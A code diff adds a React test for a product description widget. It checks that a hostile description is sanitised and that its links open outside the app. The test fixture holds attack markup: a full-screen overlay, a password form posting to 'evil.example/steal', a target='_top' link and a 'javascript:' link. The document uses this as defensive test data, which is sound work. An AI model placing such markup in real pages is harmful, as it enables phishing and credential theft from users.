@@ -1,5 +1,6 @@
-import { render, screen, within } from '@testing-library/react';
+import { fireEvent, render, screen, within } from '@testing-library/react';
 import userEvent from '@testing-library/user-event';
+import { FakeUrlLauncher, setUrlLauncher } from '../../../platform/url_launcher';
 import { setUpTestApp, withTestServer } from '../../../test/test_app';
 import { Product, Translations } from '../../product/domain/models/product';
 import { Language } from '../../splash/domain/models/language';
@@ -104,6 +105,31 @@ describe('the description block', () => {
     expect(box.querySelector('script, [onerror]')).toBeNull();
     await userEvent.click(screen.getByRole('button', { name: 'Свернуть' }));
     expect(within(box).queryByText('Состав', { selector: 'b' })).not.toBeInTheDocument();
+  });
+
+  it('keeps no form, input, button, style or overlay of a hostile description, and opens its links outside the app', async () => {
+    const launcher = new FakeUrlLauncher();
+    setUrlLauncher(launcher);
+    const hostile = `<p>${'Тёплый плед из шерсти мериноса. '.repeat(20)}</p>
+      <div style="position:fixed;inset:0;z-index:99999" class="app-overlay">Акция!</div>
+      <form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Войти</button></form>
+      <a href="https://evil.example/" target="_top">Подробнее</a><a href="javascript:alert(1)">Скрипт</a>`;
+    render(
+      <TitleAndDescriptionWidget
+        translations={[]}
+        languages={languages}
+        product={new Product({ id: 4, name: 'Плед', details: hostile })}
+      />,
+    );
+    await userEvent.click(await screen.findByRole('button', { name: 'Показать ещё' }));
+    const box = screen.getByTestId('description-text');
+    expect(box).toHaveTextContent('Акция!');
+    expect(box.querySelector('form, input, button, [style], [class]:not(.pd-description__html), [action]')).toBeNull();
+    const links = Array.from(box.querySelectorAll('a'));
+    expect(links.every((a) => a.target === '_blank' && a.rel === 'noopener noreferrer')).toBe(true);
+    for (const name of ['Подробнее', 'Скрипт']) expect(fireEvent.click(within(box).getByText(name))).toBe(false);
+    expect(launcher.launched).toEqual(['https://evil.example/']);
+    setUrlLauncher(new FakeUrlLauncher());
   });
 
   it('shows no link for a description that fits in three lines', async () => {
